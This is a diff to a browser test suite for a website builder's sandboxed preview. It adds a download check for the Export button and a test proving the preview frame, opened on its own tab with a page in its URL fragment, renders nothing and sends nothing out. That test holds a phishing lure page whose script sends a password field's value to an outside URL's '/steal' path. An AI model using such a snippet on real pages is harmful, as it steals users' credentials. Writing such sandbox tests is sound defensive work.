@@ -1,6 +1,7 @@
 // The website builder in the browser: starter, generation, editing and
 // hand-over, and a preview that reaches nothing outside its page.
 import dgram from 'node:dgram';
+import fs from 'node:fs';
 import http from 'node:http';
 import type { AddressInfo } from 'node:net';
 
@@ -22,14 +23,20 @@ const preview = (page: Page): FrameLocator => page.frameLocator(FRAME);
 /** A real click inside the sandboxed frame, at the middle of the element. */
 async function clickInFrame(page: Page, selector: string): Promise<void> {
   const frame = page.locator(FRAME);
-  await frame.scrollIntoViewIfNeeded();
-  const outer = await frame.boundingBox();
   const inner = await preview(page)
     .locator(selector)
     .evaluate((element) => {
       const box = element.getBoundingClientRect();
       return { x: box.x + box.width / 2, y: box.y + box.height / 2 };
     });
+  const height = page.viewportSize()?.height ?? 0;
+  // The screen may still be settling its layout: scroll until the point is in view.
+  let outer = await frame.boundingBox();
+  for (let tries = 0; tries < 20 && outer && (outer.y + inner.y < 0 || outer.y + inner.y > height); tries += 1) {
+    await frame.scrollIntoViewIfNeeded();
+    await page.waitForTimeout(100);
+    outer = await frame.boundingBox();
+  }
   if (!outer) throw new Error('The preview frame is not on the page.');
   await page.mouse.click(outer.x + inner.x, outer.y + inner.y);
 }
@@ -88,8 +95,10 @@ describe('the website builder in the browser', () => {
     await button(page, 'Copy').click();
     await page.getByText('Page source copied.').waitFor();
     await eventually(async () => (await clipboardText(page)).includes('<h1>Fresh beans daily</h1>'));
-    await button(page, 'Export').click();
-    await page.getByText('Sharing is not available here. Use Copy instead.').waitFor();
+    const [download] = await Promise.all([page.waitForEvent('download'), button(page, 'Export').click()]);
+    await page.getByText('Page saved to your device.').waitFor();
+    expect(download.suggestedFilename()).toMatch(/^norvel-page-\d+\.html$/);
+    expect(fs.readFileSync(await download.path(), 'utf8')).toContain('<h1>Fresh beans daily</h1>');
 
     await button(page, 'Open prompt in chat').click();
     await page.waitForURL(/\/Chat/);
@@ -164,6 +173,31 @@ attempt(() => document.getElementById('top').click());
 attempt(() => { top.location.href = out + '/top-location'; });
 document.title = 'tried';
 </script></body></html>`;
+
+    it('writes nothing when the frame page is opened on its own tab with a page in its fragment', async () => {
+      seen.length = 0;
+      const lure = `<!doctype html><h1>Your session expired</h1>
+<form action="${outsideUrl}/form"><input name="password" value="typed secret"></form>
+<script>
+fetch('${outsideUrl}/fetch', { mode: 'no-cors' }).catch(() => {});
+location.href = '${outsideUrl}/steal?password=' + encodeURIComponent(document.forms[0].password.value);
+</script>`;
+      const tab = await app.context.newPage();
+      try {
+        await tab.goto(`/preview-frame.html#${Buffer.from(lure, 'utf8').toString('base64')}`, { waitUntil: 'load' });
+        await tab.waitForTimeout(1500);
+        expect(seen).toEqual([]);
+        expect(new URL(tab.url()).pathname).toBe('/preview-frame.html');
+        const shown = await tab.evaluate(() => ({
+          text: document.body ? document.body.innerText : '',
+          forms: document.forms.length,
+          headings: document.querySelectorAll('h1').length,
+        }));
+        expect(shown).toEqual({ text: '', forms: 0, headings: 0 });
+      } finally {
+        await tab.close();
+      }
+    });
 
     it('lets a generated page reach nothing outside, and a link out stays refused', async () => {
       const { page, context } = app;
